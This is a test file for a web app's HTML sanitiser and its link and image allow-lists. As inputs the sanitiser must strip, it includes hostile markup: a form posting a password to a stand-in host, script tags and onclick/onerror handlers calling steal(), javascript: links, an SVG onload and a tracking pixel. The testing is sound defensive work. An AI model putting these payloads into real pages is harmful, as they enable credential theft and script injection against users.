/*
 * Checks server HTML from three sides: what the sanitiser removes, which addresses links and
 * images may keep, and what a tap on a rendered link does. The address tests ask the rule function
 * directly and then look for the same answer in sanitised markup, so rule and sanitiser can't
 * drift apart. The rules read their lists from the environment of the bound services, which is set
 * before each test and can be swapped inside one.
 */
import { fireEvent, render } from '@testing-library/react';
import { beforeEach, describe, expect, it } from 'vitest';
import { bindFakeServices, TEST_ENV, type FakeUrlLauncher, swapServices } from '../../../test-support/fakes';
import { services } from '../services';
import { isAllowedImage, isAllowedLink, sanitizeServerHtml, ServerHtml } from './server-html';

/**
 * The page's own origin is allowed without being listed, so the cases built on it pass whatever
 * the environment says.
 */
const own = location.origin;

beforeEach(() => {
  bindFakeServices();
  // The two lists differ on purpose: links go by whole origin, scheme included, while images go by
  // bare host name. Neither host appears in the other list, so a mix-up of the two would show.
  swapServices({ env: { ...TEST_ENV, TOKEN_ORIGINS: 'https://lumora.example', IMAGE_HOSTS: 'img.lumora.example' } });
});

/** The markup as a document, to ask it questions. */
function shown(html: string): HTMLElement {
  // Parsing the result again checks what a browser would build from the returned string, not the
  // sanitiser's internal fragment.
  const box = document.createElement('div');
  box.innerHTML = sanitizeServerHtml(html);
  return box;
}

describe('server HTML: what never survives', () => {
  // A row holds a title, the markup and a selector for what must be gone. The selector is a comma
  // list, so a single surviving element or attribute fails the row.
  it.each([
    [
      'a form that posts the password elsewhere',
      '<form action="https://evil.invalid/p" method="post"><input name="pwd" type="password"><button>Sign in</button></form>',
      'form, input, button',
    ],
    ['a lone button that submits', '<button formaction="https://evil.invalid/">Go</button>', 'button, [formaction]'],
    [
      'text areas, selects and labels',
      '<label>PIN<textarea></textarea><select><option>1</option></select></label>',
      'label, textarea, select, option',
    ],
    ['a style element that restyles the app', '<style>body{display:none}</style><p>x</p>', 'style'],
    [
      'a style attribute that overlays the app',
      '<div style="position:fixed;inset:0;background:url(https://evil.invalid/t)">x</div>',
      '[style]',
    ],
    ['app classes and ids', '<div class="page modal" id="root">x</div>', '[class], [id]'],
    [
      'frames and objects',
      '<iframe src="https://evil.invalid/"></iframe><frame><object data="x.swf"></object><embed src="x">',
      'iframe, frame, object, embed',
    ],
    [
      'a style sheet link and a base address',
      '<link rel="stylesheet" href="https://evil.invalid/s.css"><base href="https://evil.invalid/">',
      'link, base',
    ],
    [
      'media that fetch on their own',
      '<video src="https://evil.invalid/v" poster="https://evil.invalid/p"></video><audio src="a"></audio>',
      'video, audio, [poster]',
    ],
    [
      'scripts and handlers',
      '<p onclick="steal()">x</p><script>steal()</script><img src="/a.png" onerror="steal()">',
      'script, [onclick], [onerror]',
    ],
    [
      'svg with its own scripts and styles',
      '<svg><style>*{}</style><a href="javascript:x()"><text>x</text></a></svg>',
      'svg, style',
    ],
    ['a link that opens a new window', '<a href="/help" target="_blank">help</a>', '[target]'],
    [
      'a responsive image set from another host',
      `<img src="${own}/a.png" srcset="https://evil.invalid/t.gif 1x">`,
      '[srcset]',
    ],
  ])('%s', (_, html, selector) => {
    expect(shown(html).querySelector(selector)).toBeNull();
  });

  it('keeps the text of what it removes, and ordinary markup', () => {
    const box = shown(
      '<h2>Rules</h2><p>Earn <b>points</b></p><ul><li>Gold</li></ul><table><tr><td>1</td></tr></table><form><p>inside a form</p></form>',
    );
    // The four are the h2, the b, the li and the td. The descendant selector still matches when
    // the parser puts a tbody between table and row.
    expect(box.querySelectorAll('h2, b, ul li, table td')).toHaveLength(4);
    expect(box.textContent).toContain('inside a form');
  });

  it.each([
    ['<h3>User Agreement</h3><h4>Cards</h4><h6>Fine print</h6>', ['H2', 'H3', 'H5']],
    ['<h1 id="t">Title</h1><h2>Part</h2>', ['H2', 'H3']],
    ['<h2>Rules</h2><h3>Gold</h3>', ['H2', 'H3']],
  ])('nests the headings of %s under the page heading', (html, levels) => {
    // Levels shift by 2 minus the highest one found. Starting at h3 the shift is -1, so 3, 4, 6
    // become 2, 3, 5 and the gap before the last stays; an h1 gives +1, and a document starting at
    // h2 is left as it is.
    const box = shown(html);
    expect(Array.from(box.querySelectorAll('h1, h2, h3, h4, h5, h6')).map((h) => h.tagName)).toEqual(levels);
    // A heading is replaced by a new element that takes over its child nodes, so the text must
    // equal that of the untouched markup.
    expect(box.textContent).toBe(new DOMParser().parseFromString(html, 'text/html').body.textContent);
  });
});

describe('server HTML: links and images', () => {
  it.each([
    ['/help', true],
    [`${own}/doc`, true],
    ['https://lumora.example/faq', true],
    ['http://lumora.example/faq', false],
    ['https://lumora.example.evil.invalid/', false],
    ['https://evil.invalid/', false],
    ['javascript:alert(1)', false],
    ['data:text/html,<script>x</script>', false],
  ])('a link to %s keeps its address: %s', (href, kept) => {
    expect(isAllowedLink(href)).toBe(kept);
    const a = shown(`<a href="${href}">x</a>`).querySelector('a')!;
    // A refused link loses only its address and stays as an element with its text. A kept one has
    // the address exactly as written: `/help` is not turned into an absolute one.
    expect(a.getAttribute('href')).toBe(kept ? href : null);
    expect(a.textContent).toBe('x');
  });

  it.each([
    ['/img/card.png', true],
    ['https://img.lumora.example/card.png', true],
    ['http://img.lumora.example/card.png', false],
    ['https://lumora.example/card.png', false],
    ['https://tracker.invalid/pixel.gif?u=1', false],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:image/svg+xml;utf8,<svg onload="x()"/>', false],
  ])('an image from %s is shown: %s', (src, kept) => {
    // A filled `IMAGE_HOSTS` replaces the link hosts instead of adding to them, which is why
    // `lumora.example` is refused here though links to it are allowed. Embedded data passes for
    // raster types only, so the SVG is refused.
    expect(isAllowedImage(src)).toBe(kept);
    // Unlike a link, a refused image is removed as a whole element.
    expect(shown(`<p>a</p><img src="${src}">`).querySelector('img') !== null).toBe(kept);
  });

  it('without IMAGE_HOSTS the link hosts serve images', () => {
    // With no image hosts listed, the host names of the page origins take over, and the host that
    // served images before is now refused.
    swapServices({ env: { ...TEST_ENV, TOKEN_ORIGINS: 'https://lumora.example' } });
    expect(isAllowedImage('https://lumora.example/card.png')).toBe(true);
    expect(isAllowedImage('https://img.lumora.example/card.png')).toBe(false);
  });
});

describe('ServerHtml', () => {
  it('a tap on an allowed link opens it outside the app; any other link does nothing', () => {
    const { getByText } = render(
      <ServerHtml
        testId="body"
        html={'<a href="https://lumora.example/faq">faq</a><a href="https://evil.invalid/">evil</a>'}
      />,
    );
    const launched = (services().urlLauncher as FakeUrlLauncher).launched;
    // `fireEvent.click` returns false when a handler called `preventDefault`, so false means the
    // browser would not navigate. The event must be cancelable for that to show.
    const tap = (text: string) => fireEvent.click(getByText(text), { cancelable: true });
    expect(tap('faq')).toBe(false);
    // The sanitiser already took this link's address, yet the element is still an anchor: its
    // default is prevented and nothing is launched.
    expect(tap('evil')).toBe(false);
    expect(launched).toEqual(['https://lumora.example/faq']);
  });
});
